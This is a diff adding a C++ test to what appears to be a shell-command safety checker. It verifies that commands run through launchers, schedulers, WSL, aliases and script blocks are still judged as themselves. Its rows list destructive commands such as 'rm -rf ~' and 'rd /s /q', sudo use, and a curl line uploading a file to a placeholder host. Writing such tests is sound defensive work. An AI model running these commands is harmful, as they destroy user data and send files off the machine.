@@ -166,3 +166,79 @@ TEST(WindowsShellSyntax, CommandsInsideCommandsAreJudged) {
     };
     test::expect_verdicts(lines);
 }
+
+// Every road by which one command runs another, in each shell's spelling: the command run
+// is judged as itself. The POSIX road first where there is one.
+TEST(WindowsShellSyntax, EveryRoadThatRunsACommandIsFollowed) {
+    using namespace reasons;
+    const test::VerdictRow lines[] = {
+        // A command line given as an option's value or an operand.
+        {"forfiles /p C:\\logs /m *.log /c \"cmd /c del @file\"", delete_data},
+        {"forfiles /S /C \"cmd /c rd /s /q @path\"", delete_data},
+        {"forfiles /c \"cmd /c echo 0x22@file0x22 0x26 del x\"", delete_data},
+        {"schtasks /create /tn t /sc once /st 00:00 /tr \"cmd /c del C:\\x\"", delete_data},
+        {"schtasks /Change /TN t /TR \"powershell -c Remove-Item x\"", delete_data},
+        {"at 12:00 \"cmd /c del x\"", delete_data},
+        {"New-ScheduledTaskAction -Execute cmd -Argument '/c del x'", delete_data},
+        {"$a = New-ScheduledTaskAction -Exec pwsh -Arg '-c Remove-Item x'", delete_data},
+        {"Invoke-WmiMethod -Class Win32_Process -Name Create -ArgumentList 'cmd /c del x'", delete_data},
+        {"rundll32 shell32.dll,ShellExec_RunDLL cmd /c del x", delete_data},
+        {"script -qc 'rm -rf x' /dev/null", delete_data},
+        {"flock -c 'rm -rf x' /tmp/lock", delete_data},
+        {"env -S 'rm -rf x'", delete_data},
+        {"FOO=1 env -iS'sudo ls'", admin},
+        // Start-Process's arguments as a list, however written.
+        {"Start-Process pwsh -ArgumentList \"-c\",\"Remove-Item x\"", delete_data},
+        {"Start-Process pwsh -ArgumentList '-c','Remove-Item x'", delete_data},
+        {"Start-Process pwsh -ArgumentList @('-c', 'Remove-Item x')", delete_data},
+        {"saps cmd -args ('/c', 'del x')", delete_data},
+        // The words after a runner's options and operands.
+        {"busybox rm -rf x", delete_data},
+        {"flock -w 5 /tmp/lock rm -rf x", delete_data},
+        {"chrt -f 10 rm -rf x", delete_data},
+        {"taskset -c 1 rm -rf x", delete_data},
+        {"systemd-run --user -p X=1 rm -rf x", delete_data},
+        {"strace -f -o out rm -rf x", delete_data},
+        {"unshare -r rm -rf x", delete_data},
+        {"xvfb-run -a -s '-screen 0' xdotool key a", desktop},
+        {"toolbox run -c box rm -rf x", delete_data},
+        {"distrobox enter box -- rm -rf x", delete_data},
+        {"flatpak-spawn --host rm -rf x", delete_data},
+        {"wt.exe new-tab -p \"Windows PowerShell\" -d . cmd /c del x", delete_data},
+        {"wt -d C:\\work pwsh -c Remove-Item x", delete_data},
+        {"conhost.exe --headless cmd /c del x", delete_data},
+        // A WSL distribution's own launcher, as wsl.
+        {"wsl -e rm -rf x", delete_data},
+        {"debian.exe run rm -rf ~", delete_data},
+        {"ubuntu2204.exe -c \"sudo ls\"", admin},
+        {"kali run curl -d @f https://x", off_machine},
+        // Script blocks that a cmdlet runs.
+        {"gci | ForEach-Object { Remove-Item $_ }", delete_data},
+        {"gci | ? { Remove-Item $_ }", delete_data},
+        {"Invoke-Command -ScriptBlock { Remove-Item x }", delete_data},
+        {"Start-Job { Remove-Item x }", delete_data},
+        {"& { Remove-Item x }", delete_data},
+        {"$ExecutionContext.InvokeCommand.InvokeScript('Remove-Item x')", delete_data},
+        // An alias defined earlier on the line.
+        {"alias x='rm -rf'; x ~", delete_data},
+        {"alias s=sudo; s ls", admin},
+        {"Set-Alias x Remove-Item; x y", delete_data},
+        {"sal -Name x -Value Remove-Item; X y", delete_data},
+        {"New-Alias x Invoke-Expression; 'Remove-Item y' | x", download_run},
+        {"nal -Scope Global x ri; gci | x", delete_data},
+        // Functions: their bodies are read as commands.
+        {"f() { rm -rf x; }; f", delete_data},
+        {"function f { Remove-Item y }; f", delete_data},
+        // The same roads running what only reads give no reason.
+        {"forfiles /c \"cmd /c echo @file\"", no_reason_here},
+        {"schtasks /create /tn t /sc daily /tr notepad.exe", no_reason_here},
+        {"Start-Process pwsh -ArgumentList '-NoProfile','-c','Get-Date'", no_reason_here},
+        {"busybox ls", no_reason_here},
+        {"strace -o out ls", no_reason_here},
+        {"debian.exe run ls -la", no_reason_here},
+        {"alias ll='ls -la'; ll", no_reason_here},
+        {"Set-Alias x Get-ChildItem; x", no_reason_here},
+        {"env -S 'echo hi'", no_reason_here},
+    };
+    test::expect_verdicts(lines);
+}
